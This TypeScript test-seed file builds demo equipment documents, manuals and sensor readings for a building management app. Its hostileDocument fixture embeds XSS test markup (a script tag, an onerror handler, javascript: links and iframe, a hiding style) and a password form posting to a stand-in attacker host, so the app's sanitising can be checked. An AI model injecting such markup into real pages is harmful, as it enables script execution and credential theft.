// Demo data of the building equipment beyond the register itself (which is
// the building's, server/seedBuilding.ts): linked documents (HTML, pictures,
// files) and monitored values. Made per back-end, so one test's data never
// leaks into another.

import { makePng } from './seed';
import { perBackend } from './perBackend';
import {
  BUILDING_EQUIPMENT,
  BUILDING_FACILITIES,
  EQUIPMENT_PICTURE_KEYS,
  STATUS_TEXTS,
  equipmentKind,
  place,
  type SeedEquipment,
  type SeedFacility,
} from './seedBuilding';

export {
  DEPARTMENTS,
  EQUIPMENT_CATEGORIES,
  FLOORS,
  IMPORTANCE,
  POSITIONS,
  STATUS_TEXTS,
  departmentName,
  type SeedEquipment,
  type SeedFacility,
} from './seedBuilding';

export interface SeedDocument {
  id: number;
  equipment_id: number;
  /** Category 1 to 6. */
  type: number;
  name: string;
  data_type: number;
  data_url: string[];
  content: string;
}

export interface SeedMonitored {
  name: string;
  position: string;
  equ_sid: string;
  cate_id: number;
}

const DOCUMENT_PICTURE_KEYS = ['images/docs/drawing1.png', 'images/docs/drawing2.png'] as const;
export const SPACE_PICTURE_KEY = 'images/space/floor1.png';
/** A real PDF in the object store, and a key the store does not hold (its download answers 404). */
export const DOCUMENT_PDF_KEY = 'files/docs/manual-chiller.pdf';
export const MISSING_FILE_KEY = 'files/docs/removed-manual.pdf';
const VENDOR_MANUAL_KEY = 'files/docs/chiller-vendor-maintenance.pdf';
const SPECS_PDF_KEY = 'files/docs/chiller-specs.pdf';
const TOWER_MANUAL_KEY = 'files/docs/cooling-tower-manual.pdf';

/**
 * A document of real text with markup in it that must never run or restyle
 * the app once drawn: a script, a handler, a script link (around words of the
 * text, so nothing reads as a link that leads nowhere), a style, a frame and a form.
 */
export function hostileDocument(title: string, opening: string, [before, linked, after]: [string, string, string], closing: string): string {
  return (
    `<h3>${title}</h3><p>${opening}</p>` +
    '<script>window.__pwned = "script"</script>' +
    '<img src="" onerror="window.__pwned = \'onerror\'">' +
    `<p>${before}<a href="javascript:window.__pwned='link'" data-test="doc-link">${linked}</a>${after}</p>` +
    '<style>body{display:none}</style>' +
    '<iframe src="javascript:parent.__pwned=\'frame\'"></iframe>' +
    '<form action="https://evil.invalid/"><input name="pwd"></form>' +
    `<p style="position:fixed;inset:0">${closing}</p>`
  );
}

/** The chiller's operating procedure, with markup that must never run. */
export const HOSTILE_HTML = hostileDocument(
  '冷水机组操作规程',
  '开机前检查<b>冷却水</b>与<i>冷冻水</i>阀门。',
  ['运行中每两小时记录一次', '运行参数', '。'],
  '停机后关闭电源。',
);

/** A one-page PDF of a few lines of text (Latin letters: the page uses a standard font), made as bytes. */
function makePdf(lines: string | readonly string[]): Buffer {
  const text = (typeof lines === 'string' ? [lines] : lines).map((l) => `(${l.replace(/[()\\]/g, '')}) Tj T*`).join(' ');
  const stream = `BT /F1 14 Tf 18 TL 40 780 Td ${text} ET`;
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /Font << /F1 4 0 R >> >> /Contents 5 0 R >>',
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
    `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`,
  ];
  let out = '%PDF-1.4\n';
  const offsets: number[] = [];
  objects.forEach((o, i) => {
    offsets.push(out.length);
    out += `${i + 1} 0 obj\n${o}\nendobj\n`;
  });
  const xref = out.length;
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const off of offsets) out += `${String(off).padStart(10, '0')} 00000 n \n`;
  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(out, 'latin1');
}

const CHILLER_MANUAL = [
  'Chiller Unit Manual - Chillers No. 1 and No. 2',
  '1. Before start-up: open the cooling water and chilled water valves.',
  '2. Start the cooling water pump, then the chilled water pump, then the unit.',
  '3. While running: record the water temperatures and the current every two hours.',
  '4. Each quarter: clean the condenser tubes; each year: replace the filter drier.',
  '5. Shut-down: stop the unit, then the pumps, and switch off the main power.',
];
const VENDOR_MANUAL = [
  'Chiller Maintenance Manual (vendor)',
  'Monthly: check oil level, refrigerant pressure and terminal tightness.',
  'Quarterly: clean condenser and evaporator tubes; check the drive belts.',
  'Yearly: replace the filter drier and compressor oil; calibrate the sensors.',
];
const CHILLER_SPECS = [
  'Chiller Technical Data',
  'Cooling capacity: 1200 kW    Power input: 230 kW',
  'Chilled water: 7 C supply / 12 C return    Flow: 206 m3/h',
  'Cooling water: 30 C in / 35 C out    Refrigerant: R134a',
];
const TOWER_MANUAL = [
  'Cooling Tower Manual',
  '1. Check the water distribution and the fill before start-up.',
  '2. Keep the basin level between the marks; clean the strainer monthly.',
  '3. Check belt tension and bearing temperature each quarter.',
];

/** Every object the equipment screens show or download. */
export function equipmentObjects(): [string, string, Buffer][] {
  const png = (key: string, a: [number, number, number], b: [number, number, number]): [string, string, Buffer] => [key, 'image/png', makePng(48, 32, a, b)];
  return [
    png(EQUIPMENT_PICTURE_KEYS[0], [40, 110, 200], [120, 180, 240]),
    png(EQUIPMENT_PICTURE_KEYS[1], [30, 150, 110], [120, 210, 170]),
    png(EQUIPMENT_PICTURE_KEYS[2], [200, 120, 40], [240, 190, 110]),
    png(DOCUMENT_PICTURE_KEYS[0], [90, 90, 90], [200, 200, 200]),
    png(DOCUMENT_PICTURE_KEYS[1], [60, 60, 140], [170, 170, 230]),
    png(SPACE_PICTURE_KEY, [150, 60, 60], [230, 160, 160]),
    [DOCUMENT_PDF_KEY, 'application/pdf', makePdf(CHILLER_MANUAL)],
    [VENDOR_MANUAL_KEY, 'application/pdf', makePdf(VENDOR_MANUAL)],
    [SPECS_PDF_KEY, 'application/pdf', makePdf(CHILLER_SPECS)],
    [TOWER_MANUAL_KEY, 'application/pdf', makePdf(TOWER_MANUAL)],
  ];
}

function seedDocuments(): SeedDocument[] {
  const docs: SeedDocument[] = [];
  let id = 500;
  const add = (equipment_id: number, type: number, name: string, data_type: number, data_url: string[] = [], content = '') =>
    docs.push({ id: ++id, equipment_id, type, name, data_type, data_url, content });
  // Equipment 1, category 2 (列表文件): a page and more, of every data type.
  add(1, 2, '冷水机组操作规程', 1, [], HOSTILE_HTML);
  add(1, 2, '机组接线图', 2, [...DOCUMENT_PICTURE_KEYS]);
  add(1, 2, '冷水机组说明书', 3, [DOCUMENT_PDF_KEY, MISSING_FILE_KEY]);
  add(1, 2, '旧版资料（格式不明）', 4);
  for (let i = 1; i <= 8; i++) add(1, 2, `运行记录表 ${i}`, 1, [], `<p>第 ${i} 期运行记录。</p>`);
  // Other categories of equipment 1.
  add(1, 1, '机房平面图', 2, [DOCUMENT_PICTURE_KEYS[0]]);
  add(1, 3, '开机操作程序', 1, [], '<ol><li>检查电源</li><li>启动冷却泵</li><li>启动主机</li></ol>');
  add(1, 4, '厂商维护手册', 3, [VENDOR_MANUAL_KEY]);
  add(
    1,
    5,
    '年度运行周期表',
    1,
    [],
    '<table>' +
      ['一月 季度保养', '四月 季度保养', '五月 制冷开机', '七月 季度保养', '十月 季度保养', '十一月 停机保养']
        .map((r) => `<tr><td>${r.replace(' ', '</td><td>')}</td></tr>`)
        .join('') +
      '</table>',
  );
  add(1, 6, '技术参数', 3, [SPECS_PDF_KEY]);
  // A document of another equipment.
  add(2, 2, '冷却塔说明书', 3, [TOWER_MANUAL_KEY]);
  return docs;
}

function seedMonitored(): SeedMonitored[] {
  const out: SeedMonitored[] = [];
  for (let i = 1; i <= 12; i++)
    out.push({ name: `配电柜 ${i}`, position: place(i <= 6 ? 'A座' : 'B座', 'B1', '配电室'), equ_sid: `PD${String(i).padStart(3, '0')}`, cate_id: 1 });
  // The register's monitored equipment, where the register has it.
  for (const e of BUILDING_EQUIPMENT.filter((x) => x.equsid !== '').sort((a, b) => a.equsid.localeCompare(b.equsid)))
    out.push({ name: e.name, position: place(e.position, e.floor, e.location), equ_sid: e.equsid, cate_id: 2 });
  return out;
}

export interface MonitoringPoint {
  pvchinaname: string;
  EnvDataH?: number | string;
  pvunit: string;
}

const round1 = (n: number) => Math.round(n * 10) / 10;

/** A monitored device's current values: what its kind measures, its own figures. */
export function monitoringPoints(m: SeedMonitored): MonitoringPoint[] {
  const n = Number(m.equ_sid.slice(-3));
  if (m.equ_sid === 'PD001')
    // Cabinet 1 is switched off for its check: no load, and a few values not sent.
    return [
      { pvchinaname: '温度', EnvDataH: 23.5, pvunit: '℃' },
      { pvchinaname: '湿度', EnvDataH: '45', pvunit: '%' },
      { pvchinaname: '电流', EnvDataH: 0, pvunit: 'A' },
      { pvchinaname: '电压', EnvDataH: '0', pvunit: 'V' },
      { pvchinaname: '功率', EnvDataH: '', pvunit: 'kW' },
      { pvchinaname: '运行状态', pvunit: '' },
    ];
  if (m.cate_id === 1)
    return [
      { pvchinaname: '温度', EnvDataH: round1(24 + n * 0.6), pvunit: '℃' },
      { pvchinaname: '湿度', EnvDataH: String(40 + n), pvunit: '%' },
      { pvchinaname: '电流', EnvDataH: round1(60 + n * 12.5), pvunit: 'A' },
      { pvchinaname: '电压', EnvDataH: String(378 + (n % 5)), pvunit: 'V' },
      { pvchinaname: '功率', EnvDataH: round1((60 + n * 12.5) * 0.38 * 1.6), pvunit: 'kW' },
      { pvchinaname: '运行状态', EnvDataH: '运行', pvunit: '' },
    ];
  const e = BUILDING_EQUIPMENT.find((x) => x.equsid === m.equ_sid);
  const kind = equipmentKind(e?.name ?? '');
  const running = e?.status === 1;
  const state = { pvchinaname: '运行状态', EnvDataH: STATUS_TEXTS[(e?.status ?? 1) - 1], pvunit: '' };
  const load = (a: number) => ({ pvchinaname: '电流', EnvDataH: running ? round1(a + n * 3.5) : 0, pvunit: 'A' });
  if (kind === '冷水机组')
    return [
      { pvchinaname: '冷冻水出水温度', EnvDataH: round1(7 + n * 0.2), pvunit: '℃' },
      { pvchinaname: '冷冻水回水温度', EnvDataH: round1(12 + n * 0.2), pvunit: '℃' },
      { pvchinaname: '冷却水进水温度', EnvDataH: round1(30 + n * 0.3), pvunit: '℃' },
      load(210),
      state,
    ];
  if (kind === '冷却塔')
    return [
      { pvchinaname: '进水温度', EnvDataH: round1(35 - n * 0.4), pvunit: '℃' },
      { pvchinaname: '出水温度', EnvDataH: round1(30 - n * 0.4), pvunit: '℃' },
      { pvchinaname: '风机频率', EnvDataH: running ? String(40 + n) : '0', pvunit: 'Hz' },
      state,
    ];
  return [
    { pvchinaname: '送风温度', EnvDataH: round1(16 + n * 0.3), pvunit: '℃' },
    { pvchinaname: '回风温度', EnvDataH: round1(24 + n * 0.2), pvunit: '℃' },
    { pvchinaname: '风机频率', EnvDataH: running ? String(35 + n) : '0', pvunit: 'Hz' },
    load(18),
    state,
  ];
}

export const MONITOR_CATEGORIES = [
  { id: 1, category_name: '配电' },
  { id: 2, category_name: '暖通' },
  { id: 3, category_name: '给排水' },
];

export interface EquipmentSeed {
  equipment: SeedEquipment[];
  facilities: SeedFacility[];
  documents: SeedDocument[];
  monitored: SeedMonitored[];
}

/** The equipment data of one back-end (keyed by its core), made on first use. */
export const equipmentOf = perBackend((): EquipmentSeed => ({
  equipment: BUILDING_EQUIPMENT.map((e) => ({ ...e })),
  facilities: BUILDING_FACILITIES.map((f) => ({ ...f })),
  documents: seedDocuments(),
  monitored: seedMonitored(),
}));
